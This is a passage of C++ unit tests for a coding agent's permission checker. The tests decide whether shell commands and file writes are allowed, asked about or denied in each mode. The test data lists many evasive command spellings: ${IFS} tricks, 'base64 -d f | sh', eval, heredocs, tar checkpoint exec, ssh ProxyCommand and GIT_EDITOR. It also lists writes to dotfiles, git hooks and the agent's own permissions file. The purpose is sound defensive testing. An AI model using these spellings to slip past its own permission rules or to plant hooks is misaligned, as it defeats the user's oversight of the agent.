  // shell deny rule may match it; without one it is an ordinary command.
  std::string long_line = "some-runner";
  for (int i = 0; i < 1500; ++i) long_line += " argument-" + std::to_string(i);
  EXPECT_EQ(check(rules, A::Build, "bash", {{"command", long_line}}, work), O::Ask);
  rules.mode = P::Bypass;
  EXPECT_EQ(check(rules, A::Build, "bash", {{"command", long_line}}, work), O::Deny);
  rules.deny.clear();
  rules.mode = P::Auto;
  EXPECT_EQ(check(rules, A::Build, "bash", {{"command", long_line}}, work), O::Allow);
}

// Auto mode asks before a command writes outside the project, however the
// write is spelled, and before it writes the home folder or the user's
// dotfiles: those are never free, also when the home folder lies in a
// temporary folder, whose other files are.
TEST(PermissionCheck, AutoModeAsksBeforeWritingOutsideWhereverHomeLies) {
  OutsideTempDir base;
  const fs::path root = fs::canonical(base.dir);
  const fs::path work = root / "work";
  const fs::path outside = root / "outside";
  fs::create_directories(work / ".git" / "hooks");  // a repository of its own
  fs::create_directories(outside);
  testing::TempDir temp_home;
  auto fill = [&](std::string text) {
    for (size_t at; (at = text.find("{out}")) != std::string::npos;) text.replace(at, 5, outside.string());
    return text;
  };
  const char* const asked[] = {"sed -n 'w {out}/f' a.txt", "sed 's/a/b/w ../outside/f' a.txt",
                               "git push ../outside/bare.git master", "git push file://{out}/bare.git master",
                               "git grep -O'cp -t ../outside' hi",
                               "tar --checkpoint=1 --checkpoint-action=exec='cp a ../outside/x' -cf a.tar a",
                               "tar -I 'tee {out}/x' -cf a.tar a", "flock lk -c 'cp a ../outside/x'",
                               "ssh -o ProxyCommand='cp a ../outside/x' h", "valgrind -q cp a ../outside/x",
                               "env --unset HOME cp a ../outside/x", "echo x >>~/.bashrc",
                               "git config --global alias.st status", "cp a ~/.profile", "cp a ~/notes.txt",
                               "GIT_EDITOR='cp a ../outside/x' git commit"};
  const char* const free[] = {"cp a b", "sed -n 'w out.txt' a.txt", "git push origin master", "sed -i s/a/b/ a.txt",
                              "cp a /tmp/x", "tar -czf a.tgz a", "git grep -n x", "flock lk -c 'cp a b'"};
  for (const fs::path& home_dir : {root / "home", temp_home.path() / "home"}) {
    HomeAt home(home_dir);
    PermissionRules rules;
    rules.mode = P::Auto;
    for (const char* command : asked)
      EXPECT_EQ(check(rules, A::Build, "bash", {{"command", fill(command)}}, work), O::Ask)
          << command << " with HOME " << home_dir;
    for (const char* command : free)
      EXPECT_EQ(check(rules, A::Build, "bash", {{"command", command}}, work), O::Allow)
          << command << " with HOME " << home_dir;
    // The write tools too: a file in the home folder is not a temporary one.
    EXPECT_EQ(check(rules, A::Build, "write", {{"path", (home_dir / ".bashrc").string()}, {"content", "x"}}, work),
              O::Ask) << home_dir;
    // A project that is the home folder still has its dotfiles asked about.
    EXPECT_EQ(check(rules, A::Build, "bash", {{"command", "echo x >> .bashrc"}}, home_dir), O::Ask) << home_dir;
    EXPECT_EQ(check(rules, A::Build, "bash", {{"command", "cp a b"}}, home_dir), O::Allow) << home_dir;
  }
}

TEST(PermissionCheck, ShellCommandsAreJudgedAsBashReadsThem) {
  OutsideTempDir base;
  HomeAt home(fs::canonical(base.dir) / "home");
  const fs::path w = fs::canonical(base.dir) / "work";
  fs::create_directories(w / ".git" / "hooks");
  fs::create_directories(base.dir / "outside");
  struct Case {
    const char* label;
    const char* tool;
    json input;
    std::vector<std::string> allow, deny;
    O ask, accept, autom, bypass;  // the outcome in each mode
  };
  auto bash = [](const char* command) { return json{{"command", command}}; };
  const std::vector<std::string> touch_rule = {"Bash(touch *"};
  const std::vector<std::string> all_bash = {"Bash(*)"};
  std::vector<Case> cases;
  // Every spelling of a denied command is denied, in every mode.
  for (const char* spelling : {"touch x", "/usr/bin/touch x", " touch x", "env touch x", "bash -c 'touch x'",
                               "command touch x", "exec touch x", "eval touch x", "t\\ouch x", "echo hi\ntouch x",
                               "sudo -u root touch x", "nohup touch x", "\"touch\" x", "ls && touch x"}) {
    cases.push_back({spelling, "bash", bash(spelling), all_bash, touch_rule, O::Deny, O::Deny, O::Deny, O::Deny});
    cases.push_back({spelling, "bash", bash(spelling), {}, {"Bash(touch *)"}, O::Deny, O::Deny, O::Deny, O::Deny});
  }
  cases.push_back({"other program", "bash", bash("ls x"), all_bash, touch_rule, O::Allow, O::Allow, O::Allow, O::Allow});
  // Programs that show only when the command runs: asked, whatever was
  // allowed; bypass asks nothing, so it refuses them when a shell deny rule
  // exists.
  for (const char* opaque : {"touch${IFS}m", "{touch,m}", "/usr/bin/tou?h m", "bash -c '$0 m' touch", "eval \"$1\"",
                             "echo touch m | sh", "base64 -d f | sh", "bash <<E\ntouch m\nE", "sh <<< 'touch m'",
                             "env -S 'touch m'", "script -qc 'touch m'", "find . -exec touch m ;", "source ./m.sh",
                             ". ./m.sh", "python3 -c 'print(1)'", "perl -e 'system(1)'",
                             "awk 'BEGIN { system(\"touch m\") }'", "git -c alias.t='!touch m' t"}) {
    cases.push_back({opaque, "bash", bash(opaque), all_bash, touch_rule, O::Ask, O::Ask, O::Ask, O::Deny});
    cases.push_back({opaque, "bash", bash(opaque), all_bash, {}, O::Ask, O::Ask, O::Ask, O::Allow});
  }
  // An allow rule naming the exact command is the user's own answer to it.
  cases.push_back({"exact allow", "bash", bash("python3 -c 'print(1)'"), {"Bash(python3 -c 'print(1)')"}, {}, O::Allow,
                   O::Allow, O::Allow, O::Allow});
  cases.push_back({"prefix allow", "bash", bash("python3 -c 'print(1)'"), {"Bash(python3 *"}, {}, O::Ask, O::Ask,
                   O::Ask, O::Allow});
  // The built-in dangerous words are found in the commands as bash reads
  // them too.
  for (const char* dodge : {"r\\m x", "\"rm\" x", "rm\tx", "sudo\tls"})
    cases.push_back({dodge, "bash", bash(dodge), {}, {}, O::Ask, O::Ask, O::Ask, O::Allow});
  // Writes outside the project are asked about in auto mode; inside, and
  // reads anywhere, are not.
  for (const char* outside : {"cp a ../outside/x", "tee ../outside/x", "sed -i s/a/b/ /etc/hosts", "truncate -s0 /opt/x",
                              "echo x >>~/.bashrc", "echo x >/opt/x", "echo x > \"$HOME/x\"", "touch ~root/x",
                              "cd .. && touch x", "git config --global alias.st status", "install -D a /usr/local/bin/a"})
    cases.push_back({outside, "bash", bash(outside), {}, {}, O::Ask, O::Ask, O::Ask, O::Allow});
  for (const char* inside : {"cp a b", "echo x > out.txt", "sed -i s/a/b/ f.txt", "cat /etc/hosts", "ls / 2>/dev/null",
                             "grep -r x ../outside", "cp a /tmp/x", "git status", "git config --get user.name",
                             "python3 script.py out", "bash build.sh out", "sed -i 's/a*(b)/c/' f.txt"})
    cases.push_back({inside, "bash", bash(inside), {}, {}, O::Ask, O::Ask, O::Allow, O::Allow});
  // Control files: asked in every mode but bypass, allow rules or not.
  for (const char* control : {"cp x .git/hooks/pre-commit", "git config core.fsmonitor ./x", "echo x > .vekignore",
                              "mv x .gitignore", "cp x .vek/permissions.json", "bash -c 'cat a >> .GIT/config'",
                              "git checkout -- .vekignore", "cp x \"$D\""})
    cases.push_back({control, "bash", bash(control), all_bash, {}, O::Ask, O::Ask, O::Ask, O::Allow});
  for (const char* file : {".vekignore", ".gitignore", "src/.gitignore", ".git/config"}) {
    cases.push_back({file, "write", {{"path", file}, {"content", "k"}}, {"Write(*)"}, {}, O::Ask, O::Ask, O::Ask, O::Allow});
    cases.push_back({file, "edit", {{"path", file}, {"old_str", "a"}, {"new_str", "b"}}, {"Edit"}, {}, O::Ask, O::Ask,
                     O::Ask, O::Allow});
  }
  // The agent's own settings and rules: the file tools are asked in ask
  // mode and refused in every other.
  for (const char* file : {".vek/permissions.json", ".Vek/config.toml"}) {
    cases.push_back({file, "write", {{"path", file}, {"content", "k"}}, {"Write(*)"}, {}, O::Ask, O::Deny, O::Deny, O::Deny});
    cases.push_back({file, "edit", {{"path", file}, {"old_str", "a"}, {"new_str", "b"}}, {"Edit"}, {}, O::Ask, O::Deny,
                     O::Deny, O::Deny});
  }
  cases.push_back({"reading .vekignore", "read", {{"path", ".vekignore"}}, {}, {}, O::Ask, O::Allow, O::Allow, O::Allow});
  cases.push_back({"an ordinary file", "write", {{"path", "vekignore.txt"}, {"content", "k"}}, {}, {}, O::Ask, O::Allow,
                   O::Allow, O::Allow});
  for (const auto& c : cases) {
    for (auto [mode, expected] : {std::pair{P::Ask, c.ask}, {P::AcceptEdits, c.accept}, {P::Auto, c.autom},
                                  {P::Bypass, c.bypass}}) {
      PermissionRules rules;
      rules.mode = mode;
      rules.allow = c.allow;
      rules.deny = c.deny;
      auto outcome = check(rules, A::Build, c.tool, c.input, w);
      EXPECT_EQ(name_of(outcome), std::string(name_of(expected)))
          << c.label << " in " << to_string(mode) << " (deny " << (c.deny.empty() ? "none" : c.deny[0]) << ")";
    }
  }
  EXPECT_EQ(always_pattern_for("write", {{"path", ".vekignore"}}, w, std::nullopt), std::nullopt);

  // Only what lies below the working folder counts: a subagent's worktree
  // under ~/.vek is no control file itself, its .git still is.
  const fs::path worktree = fs::canonical(base.dir) / ".vek" / "worktrees" / "t1";
  fs::create_directories(worktree);
  PermissionRules accept;
  accept.mode = P::AcceptEdits;
  EXPECT_EQ(check(accept, A::Build, "write", {{"path", "a.txt"}, {"content", "k"}}, worktree), O::Allow);
  EXPECT_EQ(check(accept, A::Build, "write", {{"path", ".git/config"}, {"content", "k"}}, worktree), O::Ask);
  EXPECT_EQ(check(accept, A::Build, "write", {{"path", "../../permissions.json"}, {"content", "k"}}, worktree), O::Deny);
  accept.mode = P::Auto;
  EXPECT_EQ(check(accept, A::Build, "bash", {{"command", "cp a b"}}, worktree), O::Allow);
}

}  // namespace
}  // namespace vek::permissions
